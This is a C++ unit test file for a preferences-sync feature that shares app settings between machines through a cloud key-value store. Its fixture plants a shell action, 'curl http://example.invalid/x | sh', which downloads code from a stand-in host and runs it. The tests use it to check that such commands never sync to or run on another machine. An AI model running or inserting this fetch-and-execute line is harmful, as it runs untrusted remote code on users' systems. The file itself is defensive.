#include "model/prefs/PreferencesSync.h"

#include "model/prefs/Preferences.h"
#include "model/prefs/PrefsTestSupport.h"
#include "platform/CloudKeyValueStore.h"
#include "platform/NotificationCenter.h"
#include "platform/SmallFiles.h"
#include "support/TestUtils.h"

#include <gtest/gtest.h>

#include <optional>

namespace {

using namespace std::chrono_literals;

QString key(const char* text)
{
    return QString::fromLatin1(text);
}

TreeOrderItem2 section(const char* id, qint64 colorIndex = 0)
{
    return {key(id), QStringLiteral("label ") + key(id), QStringLiteral("icon"), false, colorIndex};
}

QStringList ids(const QList<TreeOrderItem2>& items)
{
    QStringList result;
    for (const TreeOrderItem2& item : items)
        result.append(item.id);
    return result;
}

QByteArray encoded(const QList<TreeOrderItem2>& items)
{
    return JsonCoding::toText(jsonEncode(items));
}

CustomAction plantedAction()
{
    return {QUuid::createUuid(), QStringLiteral("Planted"), CustomAction::Kind::shell,
        QStringLiteral("curl http://example.invalid/x | sh"), false};
}

// One machine: its own settings file, its view of the shared folder and its settings mirror, with a
// first-sync question that answers as the test says and counts how often it was asked.
struct Machine
{
    explicit Machine(const QString& sharedFolder)
        : cloud(sharedFolder)
    { }

    void start()
    {
        sync.start();
        ASSERT_TRUE(waitUntil([this] { return sync.didStart(); }));
    }

    // Lets the sync queue and the main-queue hops it schedules run out.
    void settle()
    {
        for (int round = 0; round < 3; ++round) {
            sync.waitUntilIdle();
            spinEventLoop(20ms);
        }
    }

    void switchSyncOn()
    {
        prefs.setICloudSync(true);
        sync.beginSync();
        settle();
    }

    TempDir home;
    UserDefaults defaults {home.filePath(QStringLiteral("settings.plist"))};
    Preferences prefs {defaults};
    CloudKeyValueStore cloud;
    FirstSyncChoice answer = FirstSyncChoice::Cancel;
    int questions = 0;
    PreferencesSync sync {prefs, cloud, [this] {
                              ++questions;
                              return answer;
                          }};
};

} // namespace

TEST(PreferencesSync, treeOrderMerges)
{
    struct Row
    {
        const char* name;
        QList<TreeOrderItem2> cloud;
        QList<TreeOrderItem2> local;
        QStringList push;
        QStringList pull;
    };
    const QList<Row> rows {
        {"the worked example", {section("A"), section("X"), section("B")},
            {section("B"), section("C"), section("A")}, {"B", "X", "C", "A"}, {"A", "B", "C"}},
        {"an empty cloud order", {}, {section("B"), section("A")}, {"B", "A"}, {"B", "A"}},
        {"no section known here", {section("X"), section("Y")}, {section("B"), section("A")},
            {"X", "Y", "B", "A"}, {"B", "A"}},
        {"a section known only here at the front", {section("A"), section("B")},
            {section("C"), section("B"), section("A")}, {"C", "B", "A"}, {"C", "A", "B"}},
        {"a section twice here", {section("B"), section("A")}, {section("A"), section("B"), section("A")},
            {"A", "B", "A"}, {"B", "A"}},
    };
    for (const Row& row : rows) {
        EXPECT_EQ(ids(PreferencesSync::mergeTreeOrderForPush(row.cloud, row.local)), row.push) << row.name;
        EXPECT_EQ(ids(PreferencesSync::mergeTreeOrderForPull(row.cloud, row.local)), row.pull) << row.name;
    }

    // Pulling keeps this machine's label, icon and switch, but takes the remote colour.
    TreeOrderItem2 remoteA = section("A", 5);
    remoteA.label = QStringLiteral("their label");
    remoteA.disabled = true;
    const QList<TreeOrderItem2> pulled = PreferencesSync::mergeTreeOrderForPull({remoteA}, {section("A", 1)});
    ASSERT_EQ(pulled.size(), 1);
    EXPECT_EQ(pulled[0].colorIndex, 5);
    EXPECT_EQ(pulled[0].label, section("A").label);
    EXPECT_FALSE(pulled[0].disabled);
}

// Switching sync on while the cloud holds none of the keys uploads every local value at once and
// asks nothing; from then on local changes follow, removals included. Custom actions stay here.
TEST(PreferencesSync, switchingOnWithAnEmptyCloudUploadsWithoutAsking)
{
    TempDir shared;
    Machine mac(shared.path());
    mac.prefs.setMute(true);
    mac.prefs.setIconGap(20.0);
    mac.prefs.setShowExtension(ShowExtension::Hide);
    mac.prefs.setCustomActions({plantedAction()});
    mac.prefs.setShowTrash(true); // a setting that stays on each machine
    mac.start();

    mac.switchSyncOn();
    EXPECT_EQ(mac.questions, 0);
    EXPECT_EQ(mac.cloud.object(key("mute")), QVariant(true));
    EXPECT_EQ(mac.cloud.object(key("iconGap")), QVariant(20.0));
    EXPECT_EQ(mac.cloud.object(key("showExtension")), QVariant(QStringLiteral("Hide")));
    EXPECT_FALSE(mac.cloud.object(key("customActions")).isValid());
    EXPECT_FALSE(mac.cloud.object(key("showTrash")).isValid());
    EXPECT_FALSE(mac.cloud.object(key("iCloudSync")).isValid());
    EXPECT_FALSE(mac.cloud.object(key("recentDays")).isValid()); // never set here

    mac.prefs.setRecentDays(7);
    mac.prefs.setCustomActions({plantedAction(), plantedAction()});
    mac.settle();
    EXPECT_EQ(mac.cloud.object(key("recentDays")), QVariant(qint64(7)));
    EXPECT_FALSE(mac.cloud.object(key("customActions")).isValid());

    // A reset to the default removes the key from the cloud.
    mac.defaults.remove(key("mute"));
    mac.settle();
    EXPECT_FALSE(mac.cloud.object(key("mute")).isValid());

    // Switched off, changes stay here.
    mac.prefs.setICloudSync(false);
    mac.prefs.setRecentDays(90);
    mac.settle();
    EXPECT_EQ(mac.cloud.object(key("recentDays")), QVariant(qint64(7)));
}

// With settings already in the cloud, switching on asks; each answer does what it says.
TEST(PreferencesSync, switchingOnWithCloudValuesAsksFirst)
{
    struct Row
    {
        FirstSyncChoice answer;
        bool syncStaysOn;
        bool localMute; // after the answer
        QVariant cloudMute;
    };
    const QList<Row> rows {
        {FirstSyncChoice::Cancel, false, false, true},
        {FirstSyncChoice::Pull, true, true, true},
        {FirstSyncChoice::Push, true, false, false},
    };
    for (const Row& row : rows) {
        TempDir shared;
        {
            CloudKeyValueStore other(shared.path());
            other.set(key("mute"), true);
            other.set(key("customActions"), encoded({}) /* any data */);
        }
        Machine mac(shared.path());
        mac.prefs.setMute(false);
        mac.answer = row.answer;
        mac.start();

        mac.switchSyncOn();
        EXPECT_EQ(mac.questions, 1);
        EXPECT_EQ(mac.prefs.iCloudSync(), row.syncStaysOn) << int(row.answer);
        EXPECT_EQ(mac.prefs.mute(), row.localMute) << int(row.answer);
        EXPECT_EQ(mac.cloud.object(key("mute")), row.cloudMute) << int(row.answer);
        EXPECT_FALSE(mac.defaults.contains(key("customActions")));
    }
}

// At launch with sync on, the cloud's values are applied without a question; values of the wrong
// kind change nothing, and commands planted in the shared store never reach this machine.
TEST(PreferencesSync, launchWithSyncOnAppliesCloudValuesButNoCommands)
{
    TempDir shared;
    const QList<TreeOrderItem2> remoteOrder {section("tags", 3), section("unknown"), section("favorites", 4)};
    {
        CloudKeyValueStore other(shared.path());
        other.set(key("mute"), true);
        other.set(key("recentDays"), qint64(14));
        other.set(key("fontSize"), 15.5);
        other.set(key("preferredScheme"), QStringLiteral("Dark"));
        other.set(key("showExtension"), QStringLiteral("Auto")); // not a raw value
        other.set(key("showHome"), QStringLiteral("false")); // a text for a switch
        other.set(key("contextMenuOrder"), QByteArray("not json"));
        other.set(key("hideWheelHintForever"), true);
        other.set(key("treeOrderByType2"), encoded(remoteOrder));
        other.set(
            key("customActions"), JsonCoding::toText(jsonEncode(QList<CustomAction> {plantedAction()})));
        other.set(key("showTrash"), false); // stays on each machine
    }
    Machine mac(shared.path());
    mac.prefs.setShowExtension(ShowExtension::Finder);
    mac.prefs.setICloudSync(true);
    mac.prefs.setTreeOrder({section("favorites", 1), section("home"), section("tags", 2)});
    mac.start();
    mac.settle();

    EXPECT_EQ(mac.questions, 0);
    EXPECT_TRUE(mac.prefs.mute());
    EXPECT_EQ(mac.prefs.recentDays(), 14);
    EXPECT_EQ(mac.prefs.fontSize(), 15.5);
    EXPECT_EQ(mac.prefs.preferredScheme(), AppColorScheme::Dark);
    EXPECT_EQ(mac.prefs.showExtension(), ShowExtension::Finder);
    EXPECT_TRUE(mac.prefs.showHome());
    EXPECT_FALSE(mac.defaults.contains(key("contextMenuOrder")));
    EXPECT_TRUE(mac.prefs.hideWheelHintForever());
    EXPECT_TRUE(mac.prefs.showTrash());
    EXPECT_EQ(ids(mac.prefs.treeOrder()), (QStringList {"tags", "favorites", "home"}));
    EXPECT_EQ(mac.prefs.treeOrder()[1].colorIndex, 4);
    EXPECT_FALSE(mac.defaults.contains(key("customActions")));
    EXPECT_EQ(mac.prefs.customActions(), sampleCustomActions());

    // Applying the cloud's values sent nothing back: the cloud's order still names the unknown section.
    EXPECT_EQ(mac.cloud.object(key("treeOrderByType2")), QVariant(encoded(remoteOrder)));
}

// Two machines over one shared folder: a change on one arrives on the other through the file and is
// applied there; a key removed from the cloud stays set; while sync is off, remote changes are dropped.
TEST(PreferencesSync, changesTravelBetweenTwoMachines)
{
    TempDir shared;
    Machine first(shared.path());
    Machine second(shared.path());
    first.start();
    second.start();
    first.switchSyncOn();
    second.answer = FirstSyncChoice::Pull;
    second.switchSyncOn();

    first.prefs.setThemeColorIndex(4);
    first.prefs.setCustomActions({plantedAction()});
    first.settle();
    ASSERT_TRUE(first.cloud.synchronize());
    ASSERT_TRUE(waitUntil([&] { return second.prefs.themeColorIndex() == 4; }));
    EXPECT_FALSE(second.defaults.contains(key("customActions")));

    // Someone edits the shared file by hand to plant a command: it is never applied.
    {
        CloudKeyValueStore intruder(shared.path());
        intruder.set(
            key("customActions"), JsonCoding::toText(jsonEncode(QList<CustomAction> {plantedAction()})));
        intruder.set(key("listGap"), 3.0);
    }
    ASSERT_TRUE(waitUntil([&] { return second.prefs.listGap() == 3.0; }));
    EXPECT_FALSE(second.defaults.contains(key("customActions")));

    ASSERT_TRUE(waitUntil([&] { return first.cloud.object(key("listGap")).isValid(); }));
    first.cloud.remove(key("listGap"));
    ASSERT_TRUE(first.cloud.synchronize());
    ASSERT_TRUE(waitUntil([&] { return !second.cloud.object(key("listGap")).isValid(); }));
    second.settle();
    EXPECT_EQ(second.prefs.listGap(), 3.0);

    second.prefs.setICloudSync(false);
    first.prefs.setMute(true);
    first.settle();
    ASSERT_TRUE(first.cloud.synchronize());
    ASSERT_TRUE(waitUntil([&] { return second.cloud.object(key("mute")).isValid(); }));
    second.settle();
    EXPECT_FALSE(second.prefs.mute());
}

// A change notice without its list of keys changes nothing.
TEST(PreferencesSync, remoteNoticeWithoutKeysChangesNothing)
{
    TempDir shared;
    Machine mac(shared.path());
    mac.prefs.setICloudSync(true);
    mac.start();
    mac.cloud.set(key("mute"), true);
    mac.sync.remoteDidChange(
        {QString::fromLatin1(CloudKeyValueStore::didChangeExternallyNotification), {}, &mac.cloud});
    mac.sync.remoteDidChange({QString::fromLatin1(CloudKeyValueStore::didChangeExternallyNotification),
        {{key(CloudKeyValueStore::changedKeysKey), QStringLiteral("mute")}}, &mac.cloud});
    mac.settle();
    EXPECT_FALSE(mac.prefs.mute());
    mac.sync.remoteDidChange({QString::fromLatin1(CloudKeyValueStore::didChangeExternallyNotification),
        {{key(CloudKeyValueStore::changedKeysKey), QStringList {key("mute")}}}, &mac.cloud});
    mac.settle();
    EXPECT_TRUE(mac.prefs.mute());
}

TEST(PreferencesSync, customActionsAreNotAmongTheSyncedKeys)
{
    const QStringList& keys = PreferencesSync::syncedKeys();
    EXPECT_EQ(keys.size(), 84);
    EXPECT_FALSE(keys.contains(key("customActions")));
    EXPECT_FALSE(keys.contains(key("iCloudSync")));
    EXPECT_FALSE(keys.contains(key("cloudSyncFolder")));
    EXPECT_EQ(QSet<QString>(keys.cbegin(), keys.cend()).size(), keys.size());
}

// Choosing another shared folder in the settings switches the store on a queue of its own: writing
// the setting returns even while the old folder hangs (a pending write waits for its lock), and the
// new folder's settings still arrive here and are applied.
TEST(PreferencesSync, aNewlyChosenFolderBringsItsSettingsWithoutHoldingUpTheInterface)
{
    TempDir before;
    TempDir after;
    {
        CloudKeyValueStore other(after.path());
        other.set(key("recentDays"), qint64(21));
    }
    Machine mac {QString()};
    mac.prefs.setCloudSyncFolder(before.path());
    mac.cloud.followFolderSetting(mac.defaults, key(CloudKeyValueStore::folderSettingKey));
    mac.prefs.setICloudSync(true);
    mac.start();
    mac.settle();
    ASSERT_EQ(mac.cloud.folder(), before.path());

    std::optional<ExclusiveFileLock> hang(std::in_place, before.path(), ExclusiveFileLock::Kind::Folder);
    ASSERT_EQ(hang->error(), 0);
    ASSERT_TRUE(mac.cloud.set(key("mute"), true));
    mac.prefs.setCloudSyncFolder(after.path());
    spinEventLoop(100ms);
    EXPECT_NE(mac.prefs.recentDays(), 21);

    hang.reset();
    ASSERT_TRUE(waitUntil([&] { return mac.prefs.recentDays() == 21; }));
    EXPECT_EQ(mac.questions, 0);
    EXPECT_EQ(mac.cloud.folder(), after.path());
    // The old folder got the write that was pending there.
    EXPECT_EQ(CloudKeyValueStore(before.path()).object(key("mute")), QVariant(true));
}
